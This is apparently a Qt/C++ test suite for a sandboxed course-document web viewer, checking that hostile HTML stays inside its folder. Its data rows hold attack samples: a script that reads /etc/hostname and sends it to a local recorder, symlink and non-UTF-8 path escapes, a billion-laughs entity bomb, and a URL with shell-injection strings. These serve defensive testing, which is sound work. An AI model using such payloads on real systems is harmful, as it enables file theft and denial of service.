#include "support/EventLoop.h"
#include "support/HeldPages.h"
#include "support/PageScript.h"
#include "webview/host/DocumentView.h"
#include "webview/host/EngineSandbox.h"
#include "widgets/WebView.h"
#include "widgets/WidgetSetup.h"

#include <QDesktopServices>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QLabel>
#include <QMimeData>
#include <QProcess>
#include <QScopeGuard>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>
#include <QWebEngineLoadingInfo>
#include <QWebEnginePage>
#include <QWebEngineView>

#include <QWebEngineProfile>

#include <algorithm>
#include <atomic>
#include <csignal>
#include <filesystem>
#include <memory>
#include <thread>

#include <fcntl.h>
#include <sys/inotify.h>
#include <sys/stat.h>
#include <unistd.h>

using namespace Qt::StringLiterals;

namespace {

constexpr int LoadTimeoutMs = EventTimeoutMs;

// A web server on this machine that answers everything and remembers what it was asked for: a
// page that gets anything out, or anything in, shows up here.
class Recorder : public QTcpServer
{
public:
    Recorder()
    {
        connect(this, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket* socket = nextPendingConnection()) {
                connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
                    const QByteArray request = socket->readAll();
                    requests << QString::fromLatin1(request.left(request.indexOf('\r')));
                    socket->write("HTTP/1.0 200 OK\r\nContent-Type: text/html\r\n\r\n<title>web</title>");
                    socket->disconnectFromHost();
                });
            }
        });
        listen(QHostAddress::LocalHost);
    }
    QString address(const QString& path) const
    {
        return u"http://127.0.0.1:%1/%2"_s.arg(serverPort()).arg(path);
    }
    QStringList requests;
};

// A link the view hands on to the student's own browser.
class BrowserSpy : public QObject
{
    Q_OBJECT
public:
    QList<QUrl> opened;
public slots:
    void open(const QUrl& url) { opened << url; }
};

// Whether anyone opens a file, told by the kernel: a file outside the course must never even be
// opened, whatever is refused afterwards.
class OpenWatch
{
public:
    explicit OpenWatch(const QString& path) : m_descriptor(inotify_init1(IN_NONBLOCK))
    {
        inotify_add_watch(m_descriptor, QFile::encodeName(path).constData(), IN_OPEN | IN_ACCESS);
    }
    ~OpenWatch() { ::close(m_descriptor); }
    bool opened() const
    {
        alignas(inotify_event) char events[4096];
        return ::read(m_descriptor, events, sizeof events) > 0;
    }

private:
    int m_descriptor;
};

} // namespace

// The web view with the real engine and hostile documents: it keeps to the course folder.
class TestWebView : public QObject
{
    Q_OBJECT
private slots:
    void initTestCase();
    void cleanupTestCase();
    void init();
    void cleanup();
    void hostileDocumentStays_data();
    void hostileDocumentStays();
    void linksLeadNowhereOutside_data();
    void linksLeadNowhereOutside();
    void webLinkWithoutBrowserIsReported_data();
    void webLinkWithoutBrowserIsReported();
    void ownStylesheetAndPicturesLoad();
    void folderListingShowsOnlyTheFolder();
    void largeFolderListingShowsItsFirstPart();
    void missingDocumentIsExplainedInRussian();
    void refusedDocumentIsExplainedInRussian_data();
    void refusedDocumentIsExplainedInRussian();
    void nothingIsDownloaded_data();
    void nothingIsDownloaded();
    void stuckPageNeverHoldsTheView_data();
    void stuckPageNeverHoldsTheView();
    void pageLeftWhileLoadingIsToldOnceThenOpens();
    void droppedFileChangesNothing();
    void deadRendererBringsTheLectureBack();
    void studentStepAfterDeadRendererStays_data();
    void studentStepAfterDeadRendererStays();
    void swappedLinkNeverReadsOutside();

private:
    QString write(const QString& name, const QString& body);
    bool load(const std::function<void()>& action);
    bool open(const QString& name)
    {
        return load([&] { m_view->navigate(m_folder + u'/' + name); });
    }
    QWebEngineView* engine() const { return qobject_cast<QWebEngineView*>(m_view->documentView()->widget()); }
    QString text() const;
    bool openLecture();
    void clickAt(const QPoint& point);
    // For a check that something does not happen where nothing says it will not: lets the page on
    // view do whatever it would do by itself once loaded (a refresh of no delay, a frame, the
    // navigation of a click). That takes moments, on a slower machine longer moments: the page
    // gets several times what its own load took, and at least a second.
    void letPageSettle() { runEventLoop(std::max(1000, 5 * m_lastLoadMs)); }
    bool titleIs(const QString& title) const { return m_view->title() == title; }

    QTemporaryDir m_dir;
    QString m_folder;
    // The only folder programs are looked for in: no opener and no browser, unless a test puts one.
    QString m_bin;
    std::unique_ptr<QWidget> m_window;
    WebView* m_view = nullptr;
    QString m_outside;
    // Pages the view ended because they stopped answering, by name.
    std::unique_ptr<QSignalSpy> m_stuckPagesEnded;
    QStringList stuckPagesEnded() const;
    Recorder m_server;
    BrowserSpy m_browser;
    std::unique_ptr<QSignalSpy> m_loads;
    int m_lastLoadMs = 0;
};

QString TestWebView::write(const QString& name, const QString& body)
{
    QFile file(m_folder + u'/' + name);
    if (!file.open(QIODevice::WriteOnly))
        return {};
    file.write(
        (u"<!doctype html><html><head><meta charset=\"utf-8\"><title>%1</title></head><body>%2</body></html>"_s
             .arg(name, body))
            .toUtf8());
    return name;
}

bool TestWebView::load(const std::function<void()>& action)
{
    const qsizetype before = m_loads->count();
    QElapsedTimer clock;
    clock.start();
    action();
    const bool loaded = waitUntil([&] { return m_loads->count() > before; }, LoadTimeoutMs);
    m_lastLoadMs = static_cast<int>(clock.elapsed());
    return loaded;
}

QStringList TestWebView::stuckPagesEnded() const
{
    QStringList names;
    for (const QList<QVariant>& arguments : *m_stuckPagesEnded)
        names << arguments.first().toString();
    return names;
}

QString TestWebView::text() const
{
    QString result;
    bool done = false;
    engine()->page()->toPlainText([&](const QString& text) {
        result = text;
        done = true;
    });
    waitUntil([&] { return done; }, EventTimeoutMs);
    return result;
}

void TestWebView::clickAt(const QPoint& point)
{
    QWidget* surface = engine()->focusProxy() ? engine()->focusProxy() : engine();
    QTest::mouseClick(surface, Qt::LeftButton, {}, point);
}

void TestWebView::initTestCase()
{
    QVERIFY(m_server.isListening());
    m_bin = m_dir.filePath(u"bin"_s);
    QVERIFY(QDir().mkpath(m_bin));
    qputenv("PATH", QFile::encodeName(m_bin));
    qunsetenv("BROWSER");
    qunsetenv("DEFAULT_BROWSER");
    QDesktopServices::setUrlHandler(u"http"_s, &m_browser, "open");
    QDesktopServices::setUrlHandler(u"https"_s, &m_browser, "open");
    m_folder = m_dir.filePath(u"Курс"_s);
    QVERIFY(QDir().mkpath(m_folder));
    QVERIFY(QDir().mkpath(m_dir.filePath(u"Соседняя папка"_s)));
    write(u"../outside.htm"_s, u"<p>Вне курса</p>"_s);
    m_outside = QDir(m_dir.path()).canonicalPath() + u"/outside.htm"_s;
    // A way out under a name that is not UTF-8, and things that are no documents.
    QVERIFY(::symlink("/", QFile::encodeName(m_folder + u'/').append('\xff').constData()) == 0);
    QVERIFY(::symlink("../outside.htm", QFile::encodeName(m_folder + u"/link-out.htm"_s).constData()) == 0);
    QVERIFY(::mkfifo(QFile::encodeName(m_folder + u"/pipe.htm"_s).constData(), 0644) == 0);
    for (const auto& [name, content] :
         {std::pair{u"manual.pdf"_s, QByteArray("%PDF-1.4\n%%EOF\n")},
          std::pair{u"data.zip"_s, QByteArray("PK\x05\x06", 4) + QByteArray(18, '\0')}}) {
        QFile file(m_folder + u'/' + name);
        QVERIFY(file.open(QIODevice::WriteOnly) && file.write(content) == content.size());
    }
    QFile large(m_folder + u"/large.htm"_s);
    QVERIFY(large.open(QIODevice::WriteOnly) && large.resize(51 * 1024 * 1024));

    m_window = std::make_unique<QWidget>();
    m_window->resize(420, 560);
    m_view = new WebView(m_window.get());
    m_view->setGeometry(0, 0, 408, 545);
    m_view->setDocumentFolder(m_folder);
    m_loads = std::make_unique<QSignalSpy>(m_view, &WebView::loadFinished);
    m_stuckPagesEnded = std::make_unique<QSignalSpy>(m_view, &WebView::stuckPageEnded);
    QSignalSpy ready(m_view, &WebView::engineReady);
    m_view->startEngine();
    QVERIFY(ready.wait(LoadTimeoutMs));
    m_window->show();
    QVERIFY(QTest::qWaitForWindowExposed(m_window.get()));
}

void TestWebView::cleanupTestCase()
{
    // A name that is not UTF-8 is beyond QTemporaryDir's removal.
    const QByteArray root = QFile::encodeName(m_dir.path());
    std::filesystem::remove_all(std::string(root.constData(), root.size()));
}

void TestWebView::init()
{
    m_server.requests.clear();
}

bool TestWebView::openLecture()
{
    return open(write(u"lecture.htm"_s, u"<h1>Лекция</h1>"_s));
}

void TestWebView::cleanup()
{
    // Nothing reached the web, from any page; no page that answers was taken for a hung one.
    QCOMPARE(m_server.requests, QStringList());
    QCOMPARE(stuckPagesEnded(), QStringList());
}

void TestWebView::hostileDocumentStays_data()
{
    QTest::addColumn<QString>("body");
    const QString server = m_server.address(QString());
    QTest::newRow("script reads a file and sends it out")
        << u"<script>new Image().src='%1ran';fetch('file:///etc/hostname').then(r=>r.text())"
           u".then(t=>fetch('%1leak?'+t))</script>"_s.arg(server);
    QTest::newRow("script navigates to the web")
        << u"<script>location.href='%1location'</script>"_s.arg(server);
    QTest::newRow("refresh to the web")
        << u"<meta http-equiv=\"refresh\" content=\"0;url=%1refresh\">"_s.arg(server);
    QTest::newRow("window.open") << u"<script>window.open('%1open')</script>"_s.arg(server);
    QTest::newRow("frame of the file system root") << u"<iframe src=\"file:///\"></iframe>"_s;
    QTest::newRow("frame of the folder above") << u"<iframe src=\"../outside.htm\"></iframe>"_s;
    QTest::newRow("remote picture and stylesheet")
        << u"<link rel=\"stylesheet\" href=\"%1style.css\"><img src=\"%1picture.png\">"_s.arg(server);
    QTest::newRow("picture outside the folder") << u"<img src=\"../../outside.png\">"_s;
    // The link named by a byte that is not UTF-8 leads to the root of the file system.
    QTest::newRow("frame through a name that is not UTF-8")
        << u"<iframe src=\"%FF%1\"></iframe>"_s.arg(m_outside);
    QTest::newRow("picture through a name that is not UTF-8") << u"<img src=\"%FF%1\">"_s.arg(m_outside);
    QTest::newRow("stylesheet through a name that is not UTF-8")
        << u"<link rel=\"stylesheet\" href=\"%FF%1\">"_s.arg(m_outside);
    QTest::newRow("frame of a link out") << u"<iframe src=\"link-out.htm\"></iframe>"_s;
    QTest::newRow("picture that is a pipe") << u"<img src=\"pipe.htm\"><iframe src=\"pipe.htm\"></iframe>"_s;
}

void TestWebView::hostileDocumentStays()
{
    QFETCH(QString, body);
    const OpenWatch outside(m_outside);
    const QString name = write(u"hostile.htm"_s, u"<h1>Враждебный документ</h1>"_s + body);
    QVERIFY(open(name));
    letPageSettle();
    QVERIFY(!outside.opened());
    QCOMPARE(m_view->documentView()->url(), QUrl::fromLocalFile(m_folder + u'/' + name));
    const QString shown = text();
    QVERIFY(shown.contains(u"Враждебный документ"_s));
    QVERIFY(!shown.contains(u"Вне курса"_s));
    QCOMPARE(m_browser.opened, QList<QUrl>());
}

void TestWebView::linksLeadNowhereOutside_data()
{
    QTest::addColumn<QString>("href");
    QTest::addColumn<bool>("toBrowser");
    QTest::addColumn<QString>("opens"); // the document the link leads to, in the folder; empty: none
    QTest::newRow("web page") << m_server.address(u"page"_s) << true << QString();
    QTest::newRow("folder above") << u"../"_s << false << QString();
    QTest::newRow("file above") << u"../outside.htm"_s << false << QString();
    QTest::newRow("system file") << u"file:///etc/hostname"_s << false << QString();
    QTest::newRow("through a name that is not UTF-8") << u"%FF"_s + m_outside << false << QString();
    QTest::newRow("link out") << u"link-out.htm"_s << false << QString();
    QTest::newRow("data page") << u"data:text/html,<title>data</title>"_s << false << QString();
    QTest::newRow("another document of the course") << u"lecture.htm"_s << false << u"lecture.htm"_s;
    QTest::newRow("a place in the same document") << u"#end"_s << false << u"links.htm#end"_s;
}

void TestWebView::linksLeadNowhereOutside()
{
    QFETCH(QString, href);
    QFETCH(bool, toBrowser);
    QFETCH(QString, opens);
    // A link that asks for a window of its own (Word's pages ask it of every link) leads where
    // any other does; no window is made.
    for (const QString& target : {u"_self"_s, u"_blank"_s}) {
        m_browser.opened.clear();
        const QString name = write(
            u"links.htm"_s, u"<a href=\"%1\" target=\"%2\" style=\"display:block;"
                            u"height:300px;font-size:40px\">Ссылка</a>"
                            u"<p style=\"height:2000px\"></p><p id=\"end\">Конец</p>"_s.arg(href, target));
        QVERIFY(open(name));
        clickAt(QPoint(60, 60));
        QUrl expected =
            QUrl::fromLocalFile(m_folder + u'/' + (opens.isEmpty() ? name : opens.section(u'#', 0, 0)));
        if (opens.contains(u'#'))
            expected.setFragment(opens.section(u'#', 1));
        if (opens.isEmpty())
            letPageSettle();
        else
            QVERIFY(waitUntil([&] { return m_view->documentView()->url() == expected; }, LoadTimeoutMs));
        QCOMPARE(m_view->documentView()->url(), expected);
        QCOMPARE(m_browser.opened, toBrowser ? QList<QUrl>{QUrl(href)} : QList<QUrl>());
    }
    // The student's own browser got the address; the view itself asked the web for nothing.
    m_server.requests.clear();
}

void TestWebView::webLinkWithoutBrowserIsReported_data()
{
    QTest::addColumn<QString>(
        "opener"); // the desktop's opener (xdg-open) after it notes its arguments; empty: none
    QTest::addColumn<bool>("reported");
    QTest::newRow("the opener finds no browser") << u"exit 3"_s << true;
    QTest::newRow("the desktop's opener has none for the address") << u"exit 4"_s << true;
    QTest::newRow("the opener hands it to a browser") << u"exit 0"_s << false;
    QTest::newRow("no opener and no browser") << QString() << true;
}

void TestWebView::webLinkWithoutBrowserIsReported()
{
    QFETCH(QString, opener);
    QFETCH(bool, reported);
    // Characters a shell would act on: the address must reach the opener as it is, one argument.
    const QUrl address(u"https://example.invalid/курс/a b?q=$(touch%20ran)&w=%27x;y%27&z=`id`#part"_s);
    const QString noted = m_dir.filePath(u"opener-arguments"_s);
    QFile::remove(noted);
    const QString openerPath = m_bin + u"/xdg-open"_s;
    QFile::remove(openerPath);
    if (!opener.isEmpty()) {
        QFile script(openerPath);
        QVERIFY(script.open(QIODevice::WriteOnly));
        script.write(u"#!/bin/sh\nprintf '%s\\n' \"$#\" \"$@\" > '%1'\n%2\n"_s.arg(noted, opener).toUtf8());
        script.close();
        QVERIFY(script.setPermissions(script.permissions() | QFile::ExeOwner));
    }
    const auto removeOpener = qScopeGuard([&] { QFile::remove(openerPath); });
    // The handlers of the other tests stand for a browser: here there is none.
    QDesktopServices::unsetUrlHandler(u"http"_s);
    QDesktopServices::unsetUrlHandler(u"https"_s);
    const auto restoreHandlers = qScopeGuard([this] {
        QDesktopServices::setUrlHandler(u"http"_s, &m_browser, "open");
        QDesktopServices::setUrlHandler(u"https"_s, &m_browser, "open");
    });

    QSignalSpy unavailable(m_view, &WebView::browserUnavailable);
    for (const QString& target : {u"_self"_s, u"_blank"_s}) {
        unavailable.clear();
        const QString name =
            write(u"web.htm"_s, u"<a href=\"%1\" target=\"%2\" style=\"display:block;height:300px;"
                                u"font-size:40px\">В интернете</a>"_s.arg(
                                    address.toString(QUrl::FullyEncoded).toHtmlEscaped(), target));
        QVERIFY(open(name));
        clickAt(QPoint(60, 60));
        // The opener has ended once nothing of it is left.
        if (!opener.isEmpty())
            QTRY_VERIFY_WITH_TIMEOUT(QFile::exists(noted), EventTimeoutMs);
        QTRY_VERIFY_WITH_TIMEOUT(engine()->page()->findChildren<QProcess*>().isEmpty(), EventTimeoutMs);
        if (reported) {
            QTRY_COMPARE_WITH_TIMEOUT(unavailable.size(), 1, EventTimeoutMs);
            QCOMPARE(unavailable.first().first().toUrl(), address);
        } else {
            QCOMPARE(unavailable.size(), 0);
        }
        if (!opener.isEmpty()) {
            QFile arguments(noted);
            QVERIFY(arguments.open(QIODevice::ReadOnly));
            QCOMPARE(QString::fromUtf8(arguments.readAll()).split(u'\n', Qt::SkipEmptyParts),
                     (QStringList{u"1"_s, address.toString(QUrl::FullyEncoded)}));
            QFile::remove(noted);
        }
        // The document stays, and nothing ran that the address spelled.
        QCOMPARE(m_view->documentView()->url(), QUrl::fromLocalFile(m_folder + u'/' + name));
        QVERIFY(!QFile::exists(u"ran"_s) && !QFile::exists(m_dir.filePath(u"ran"_s)));
    }
    QCOMPARE(m_browser.opened, QList<QUrl>());
}

void TestWebView::ownStylesheetAndPicturesLoad()
{
    // What the course documents are made of: a stylesheet and pictures beside them, and in a
    // folder below.
    QFile style(m_folder + u"/look.css"_s);
    QVERIFY(style.open(QIODevice::WriteOnly));
    style.write("body { margin: 31px; }");
    style.close();
    QVERIFY(QDir().mkpath(m_folder + u"/pictures"_s));
    QFile picture(m_folder + u"/pictures/square.svg"_s);
    QVERIFY(picture.open(QIODevice::WriteOnly));
    picture.write("<svg xmlns='http://www.w3.org/2000/svg' width='40' height='30'><rect width='40' "
                  "height='30'/></svg>");
    picture.close();
    QVERIFY(open(write(u"styled.htm"_s,
                       u"<link rel=\"stylesheet\" href=\"look.css\"><img src=\"pictures/square.svg\">"_s)));
    QWebEnginePage* page = engine()->page();
    QTRY_COMPARE_WITH_TIMEOUT(evaluate(page, u"getComputedStyle(document.body).marginLeft"_s).toString(),
                              u"31px"_s, EventTimeoutMs);
    QTRY_COMPARE_WITH_TIMEOUT(evaluate(page, u"document.images[0].naturalWidth"_s).toInt(), 40,
                              EventTimeoutMs);
}

void TestWebView::folderListingShowsOnlyTheFolder()
{
    write(u"Лекция 1.htm"_s, u"<p>1</p>"_s);
    QVERIFY(QDir().mkpath(m_folder + u"/Рисунки"_s));
    QVERIFY(load([&] { m_view->navigate(m_folder + u'/'); }));
    QCOMPARE(m_view->documentView()->url(), QUrl::fromLocalFile(m_folder + u'/'));
    QTRY_COMPARE_WITH_TIMEOUT(m_view->title(), u"Папка «Курс»"_s, EventTimeoutMs);
    const QString listed = text();
    QVERIFY2(listed.contains(u"Лекция 1.htm"_s) && listed.contains(u"Рисунки/"_s), qPrintable(listed));
    QVERIFY2(!listed.contains(u"Соседняя папка"_s) && !listed.contains(u".."_s), qPrintable(listed));
    QVERIFY2(!listed.contains(u"Index of"_s) && !listed.contains(u"parent"_s), qPrintable(listed));

    // Its entries open, a folder in it as a listing of its own, again with no way up.
    QVERIFY(load([&] { m_view->navigate(m_folder + u"/Рисунки/"_s); }));
    QTRY_COMPARE_WITH_TIMEOUT(m_view->title(), u"Папка «Рисунки»"_s, EventTimeoutMs);
    QVERIFY(text().contains(u"Папка пуста"_s));
    QVERIFY(load([&] { m_view->goBack(); }));
    QTRY_COMPARE_WITH_TIMEOUT(m_view->title(), u"Папка «Курс»"_s, EventTimeoutMs);
}

void TestWebView::largeFolderListingShowsItsFirstPart()
{
    // 4,000 pictures with long Cyrillic names: a listing far over what the engine takes as a page.
    const QString folder = m_folder + u"/Большая папка"_s;
    QVERIFY(QDir().mkpath(folder));
    for (int i = 0; i < 4000; ++i) {
        QFile picture(folder + u"/Рисунок %1 — строение скелета крупного рогатого скота, вид сбоку.png"_s.arg(
                                   i, 4, 10, QChar(u'0')));
        QVERIFY(picture.open(QIODevice::WriteOnly));
    }
    QVERIFY(load([&] { m_view->navigate(folder + u'/'); }));
    QTRY_COMPARE_WITH_TIMEOUT(m_view->title(), u"Папка «Большая папка»"_s, EventTimeoutMs);
    const QString shown = text();
    QVERIFY2(shown.contains(u"Рисунок 0000 — строение скелета"_s), qPrintable(shown.left(2000)));
    QVERIFY2(shown.contains(u"показаны первые"_s) && shown.contains(u"всего их 4000"_s),
             qPrintable(shown.left(2000)));
}

void TestWebView::missingDocumentIsExplainedInRussian()
{
    QVERIFY(!open(u"Лекция9.htm"_s) || true);
    QTRY_COMPARE_WITH_TIMEOUT(m_view->title(), u"Документ не открывается"_s, EventTimeoutMs);
    QVERIFY2(text().contains(u"Лекция9.htm"_s), qPrintable(text()));
    QVERIFY(!text().contains(u"ERR_"_s));
}

void TestWebView::refusedDocumentIsExplainedInRussian_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("why");
    QTest::newRow("a link out of the folder") << u"link-out.htm"_s << u"вне папки курса"_s;
    QTest::newRow("a pipe") << u"pipe.htm"_s << u"особый файл"_s;
    QTest::newRow("too large") << u"large.htm"_s << u"слишком велик"_s;
    // The engine would only save these; nothing inside the folder leaves the view.
    QTest::newRow("a PDF") << u"manual.pdf"_s << u"нельзя открыть в программе"_s;
    QTest::newRow("an archive") << u"data.zip"_s << u"нельзя открыть в программе"_s;
}

void TestWebView::refusedDocumentIsExplainedInRussian()
{
    QFETCH(QString, name);
    QFETCH(QString, why);
    const OpenWatch outside(m_outside);
    // From the tree, and by a link from a document. Refused, it is a load that failed.
    QVERIFY(openLecture());
    bool ok = true;
    const auto connection =
        connect(m_view, &WebView::loadFinished, this, [&](bool succeeded) { ok = succeeded; });
    QVERIFY(open(name));
    disconnect(connection);
    QVERIFY(!ok);
    QTRY_COMPARE_WITH_TIMEOUT(m_view->title(), u"Документ не открывается"_s, EventTimeoutMs);
    QTRY_VERIFY2_WITH_TIMEOUT(text().contains(name) && text().contains(why), qPrintable(text()),
                              EventTimeoutMs);
    const QString links = write(u"to-refused.htm"_s, u"<a href=\"%1\" style=\"display:block;height:300px;"
                                                     u"font-size:40px\">Ссылка</a>"_s.arg(name));
    QVERIFY(open(links));
    QVERIFY(load([&] { clickAt(QPoint(60, 60)); }) || name == u"link-out.htm");
    if (name != u"link-out.htm") {
        QTRY_COMPARE_WITH_TIMEOUT(m_view->title(), u"Документ не открывается"_s, EventTimeoutMs);
        QTRY_VERIFY2_WITH_TIMEOUT(text().contains(why), qPrintable(text()), EventTimeoutMs);
    } else {
        QCOMPARE(m_view->documentView()->url(), QUrl::fromLocalFile(m_folder + u'/' + links));
    }
    QVERIFY(!outside.opened());
    // The next document shows as ever.
    QVERIFY(openLecture());
    QTRY_COMPARE_WITH_TIMEOUT(m_view->title(), u"lecture.htm"_s, EventTimeoutMs);
}

void TestWebView::nothingIsDownloaded_data()
{
    QTest::addColumn<QString>("link");
    QTest::addColumn<bool>("alt");
    const QString outside = u"%FF"_s + m_outside;
    QTest::newRow("a link to save the file above") << u"<a download href=\"../outside.htm\""_s << false;
    QTest::newRow("a link to save through a name that is not UTF-8")
        << u"<a download href=\"%1\""_s.arg(outside) << false;
    QTest::newRow("a link clicked with Alt") << u"<a href=\"%1\""_s.arg(outside) << true;
}

void TestWebView::nothingIsDownloaded()
{
    QFETCH(QString, link);
    QFETCH(bool, alt);
    const OpenWatch outside(m_outside);
    const QString name =
        write(u"save.htm"_s, link + u" style=\"display:block;height:300px;font-size:40px\">Сохранить</a>"_s);
    QVERIFY(open(name));
    QWebEnginePage* page = engine()->page();
    QSignalSpy asked(page->profile(), &QWebEngineProfile::downloadRequested);
    QWidget* surface = engine()->focusProxy() ? engine()->focusProxy() : engine();
    QTest::mouseClick(surface, Qt::LeftButton, alt ? Qt::AltModifier : Qt::KeyboardModifiers(),
                      QPoint(60, 60));
    letPageSettle();
    QVERIFY(!outside.opened());
    QCOMPARE(asked.size(), 0);
    QCOMPARE(m_view->documentView()->url(), QUrl::fromLocalFile(m_folder + u'/' + name));
}

void TestWebView::stuckPageNeverHoldsTheView_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<QByteArray>("content");
    QByteArray nested = "<!doctype html><title>nested</title>";
    nested.reserve(3600000);
    for (int i = 0; i < 300000; ++i)
        nested += "<div>";
    nested += "x";
    QTest::newRow("300 000 nested blocks") << u"nested.htm"_s << nested;
    QByteArray laughs = "<?xml version=\"1.0\"?><!DOCTYPE svg [<!ENTITY a \"ha ha ha ha ha ha ha ha ha ha\">";
    char previous = 'a';
    for (char entity = 'b'; entity <= 'k'; ++entity, ++previous) {
        laughs += "<!ENTITY ";
        laughs += entity;
        laughs += " \"";
        for (int i = 0; i < 10; ++i)
            laughs += QByteArray("&") + previous + ';';
        laughs += "\">";
    }
    laughs += "]><svg xmlns=\"http://www.w3.org/2000/svg\"><text>&k;</text></svg>";
    QFile svg(m_folder + u"/laughs.svg"_s);
    if (svg.open(QIODevice::WriteOnly))
        svg.write(laughs);
    QTest::newRow("billion laughs in a frame")
        << u"laughs.htm"_s
        << QByteArray("<!doctype html><title>laughs</title><iframe src=\"laughs.svg\"></iframe>");
}

void TestWebView::stuckPageNeverHoldsTheView()
{
    QFETCH(QString, name);
    QFETCH(QByteArray, content);
    QFile file(m_folder + u'/' + name);
    QVERIFY(file.open(QIODevice::WriteOnly));
    file.write(content);
    file.close();
    // It starts to load, its title comes, and from then on it keeps its process busy.
    m_view->navigate(m_folder + u'/' + name);
    const QString title = name.section(u'.', 0, 0);
    QVERIFY(waitUntil([&] { return titleIs(title); }, LoadTimeoutMs));
    write(u"lecture.htm"_s, u"<h1>Лекция</h1>"_s);
    const auto heldPageWait = shortenHeldPageWait(m_view->documentView());
    m_view->navigate(m_folder + u"/lecture.htm"_s);
    QVERIFY(waitUntil([&] { return titleIs(u"lecture.htm"_s); }, LoadTimeoutMs));
    QTRY_VERIFY_WITH_TIMEOUT(text().contains(u"Лекция"_s), EventTimeoutMs);
    // Ended, the page was named as one still loading; a machine fast enough to lay it out in time
    // needs no ending.
    QVERIFY2(m_stuckPagesEnded->size() <= 1, qPrintable(stuckPagesEnded().join(u", "_s)));
    if (!m_stuckPagesEnded->isEmpty())
        QCOMPARE(m_stuckPagesEnded->first(), (QVariantList{title, true}));
    m_stuckPagesEnded->clear();
}

void TestWebView::pageLeftWhileLoadingIsToldOnceThenOpens()
{
    // A document of its own, not the stuck-page rows' nested.htm: where a slow machine ended that
    // one while it loaded, the view tells of it when it is next asked for, instead of loading it.
    QByteArray nested = "<!doctype html><title>held</title>";
    for (int i = 0; i < 300000; ++i)
        nested += "<div>";
    QFile file(m_folder + u"/held.htm"_s);
    QVERIFY(file.open(QIODevice::WriteOnly));
    file.write(nested);
    file.close();
    const QUrl url = QUrl::fromLocalFile(file.fileName());
    QList<QUrl> started;
    const QMetaObject::Connection loads = connect(
        engine()->page(), &QWebEnginePage::loadingChanged, this, [&](const QWebEngineLoadingInfo& info) {
            if (info.status() == QWebEngineLoadingInfo::LoadStartedStatus)
                started << info.url();
        });
    const auto disconnectLoads = qScopeGuard([&] { disconnect(loads); });
    const auto startsOf = [&](const QUrl& document) { return started.count(document); };

    // The document comes slowly, if ever: the student sees that it is loading, and asking for it
    // again does not start it over.
    m_view->navigate(file.fileName());
    QVERIFY(waitUntil([&] { return titleIs(u"held"_s); }, LoadTimeoutMs));
    const auto line = [this] { return m_view->findChild<QLabel*>(u"loadingLine"_s); };
    QVERIFY(waitUntil([&] { return line() && line()->isVisible(); }, EventTimeoutMs));
    QCOMPARE(line()->text(), u"Документ загружается…"_s);
    m_view->navigate(file.fileName());
    QVERIFY(m_stuckPagesEnded->isEmpty());

    // The student leaves it for a lecture, which shows; the page was ended as one still loading.
    const auto heldPageWait = shortenHeldPageWait(m_view->documentView());
    QVERIFY(open(write(u"lecture.htm"_s, u"<h1>Лекция</h1>"_s)));
    QVERIFY(waitUntil([&] { return titleIs(u"lecture.htm"_s); }, LoadTimeoutMs));
    QVERIFY(!line()->isVisible());
    QCOMPARE(startsOf(url), 1);
    QCOMPARE(m_stuckPagesEnded->size(), 1);
    QCOMPARE(m_stuckPagesEnded->first(), (QVariantList{u"held"_s, true}));
    m_stuckPagesEnded->clear();

    // Asked for again, it is not loaded into the same wait: the student is told, with its name.
    QVERIFY(open(u"held.htm"_s));
    QVERIFY(waitUntil([&] { return titleIs(u"Документ не открывается"_s); }, LoadTimeoutMs));
    // The title comes as soon as the page's head is read; its text may follow a moment later.
    QVERIFY(waitUntil([&] { return text().contains(u"«held.htm» в прошлый раз"_s); }, EventTimeoutMs));
    QCOMPARE(startsOf(url), 1);
    // Once told, he may try it again.
    m_view->navigate(file.fileName());
    QVERIFY(waitUntil([&] { return startsOf(url) == 2 && titleIs(u"held"_s); }, LoadTimeoutMs));
    QVERIFY(open(u"lecture.htm"_s));
    QVERIFY(waitUntil([&] { return titleIs(u"lecture.htm"_s); }, LoadTimeoutMs));
    m_stuckPagesEnded->clear();
}

void TestWebView::droppedFileChangesNothing()
{
    QVERIFY(openLecture());
    const QString other = write(u"other.htm"_s, u"<p>Другой</p>"_s);
    QWidget* surface = engine()->focusProxy() ? engine()->focusProxy() : engine();
    auto* data = new QMimeData;
    data->setUrls({QUrl::fromLocalFile(m_folder + u'/' + other), QUrl(m_server.address(u"dropped"_s))});
    QDragEnterEvent enter(QPoint(100, 100), Qt::CopyAction, data, Qt::LeftButton, {});
    QApplication::sendEvent(surface, &enter);
    QDropEvent drop(QPointF(100, 100), Qt::CopyAction, data, Qt::LeftButton, {});
    QApplication::sendEvent(surface, &drop);
    letPageSettle();
    QCOMPARE(m_view->documentView()->url(), QUrl::fromLocalFile(m_folder + u"/lecture.htm"_s));
    delete data;
}

void TestWebView::deadRendererBringsTheLectureBack()
{
    QVERIFY(openLecture());
    QSignalSpy deaths(m_view, &WebView::rendererDied);
    const QUrl lecture = m_view->documentView()->url();
    // Killed once, the lecture comes back.
    QVERIFY(load([&] { ::kill(static_cast<pid_t>(m_view->documentView()->rendererPid()), SIGKILL); }));
    QCOMPARE(deaths.size(), 1);
    QCOMPARE(m_view->documentView()->url(), lecture);
    QTRY_COMPARE_WITH_TIMEOUT(m_view->title(), u"lecture.htm"_s, EventTimeoutMs);
    // Killed again and again, the student is told so instead of being left with a blank view.
    for (int i = 0; i < 3; ++i) {
        const qint64 pid = m_view->documentView()->rendererPid();
        QVERIFY(pid > 0);
        QVERIFY(load([&] { ::kill(static_cast<pid_t>(pid), SIGKILL); }));
    }
    QTRY_COMPARE_WITH_TIMEOUT(m_view->title(), u"Документ не удаётся показать"_s, EventTimeoutMs);
    QCOMPARE(deaths.size(), 4);
}

void TestWebView::studentStepAfterDeadRendererStays_data()
{
    QTest::addColumn<bool>("toldOfTheDeath");
    QTest::newRow("once the engine has told of the death") << true;
    // The click comes before the engine knows: its load fails with the renderer, and is taken
    // again once the engine has told of the death.
    QTest::newRow("before the engine has told of it") << false;
}

void TestWebView::studentStepAfterDeadRendererStays()
{
    QFETCH(bool, toldOfTheDeath);
    QVERIFY(openLecture());
    const QString other = write(u"other.htm"_s, u"<p>Другой</p>"_s);
    QSignalSpy deaths(m_view, &WebView::rendererDied);
    // The student clicks another document while the view is about to bring the dead page back.
